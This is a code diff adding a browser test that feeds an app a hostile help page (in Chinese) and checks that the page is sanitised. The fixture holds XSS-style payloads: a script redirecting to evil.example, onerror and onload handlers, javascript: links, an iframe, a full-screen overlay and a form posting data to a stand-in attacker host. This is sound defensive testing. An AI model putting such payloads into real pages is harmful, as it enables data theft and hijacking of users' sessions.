@@ -76,6 +76,41 @@ test.describe('account menu', () => {
     await expect(top.getByRole('heading', { name: '隐私政策' })).toBeVisible();
   });
 
+  test('a hostile help page leaves the look and the address of the app alone and runs nothing', async ({ page, server, top }) => {
+    const requests: string[] = [];
+    page.on('request', (r) => requests.push(r.url()));
+    await server.memo({
+      'help:agreement.html': `<html><head><title>x</title></head><body><hr />
+<style>*{display:none!important} body{background:red}</style>
+<div style="position:fixed;inset:0;z-index:99999;background:#000" data-cover>盖住全部</div>
+<p>正文保留</p>
+<form action="https://evil.example/steal"><input name="code" value="1"><button>提交表单</button></form>
+<img src="https://tracker.example/p.gif" onerror="window.__pwned=1">
+<iframe src="https://evil.example/frame"></iframe>
+<a href="javascript:window.__pwned=2">脚本链接</a><a href="data:text/html,x">数据链接</a>
+<script>window.__pwned=3; location.href='https://evil.example/'</script>
+<svg onload="window.__pwned=4"></svg>
+</body></html>`,
+    });
+    await openAccountMenu(page);
+    const before = page.url();
+    await top.getByRole('listitem').filter({ hasText: '用户协议' }).click();
+    const text = top.locator('[data-help-text]');
+    await expect(text).toContainText('正文保留');
+    await expect(text.locator('style, form, input, button, img, iframe, script, svg, [style]')).toHaveCount(0);
+    await expect(text.locator('a[href]')).toHaveCount(0);
+    // The page's look is the app's: the title bar shows, the body keeps its colour.
+    await expect(top.getByRole('heading', { name: '用户协议' })).toBeVisible();
+    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');
+    await text.getByText('脚本链接').click();
+    await text.getByText('盖住全部').click();
+    await expect(top.getByRole('heading', { name: '用户协议' })).toBeVisible();
+    expect(page.url()).toBe(before);
+    expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();
+    expect(await readFake(page, 'urlOpener.opened')).toEqual([]);
+    expect(requests.filter((u) => /evil\.example|tracker\.example/.test(u))).toEqual([]);
+  });
+
   for (const { what, answer } of [
     { what: 'an error status', answer: { status: 500, body: 'down' } },
     { what: 'a page without its body end', answer: { status: 200, body: '<html><body><hr />only a start' } },
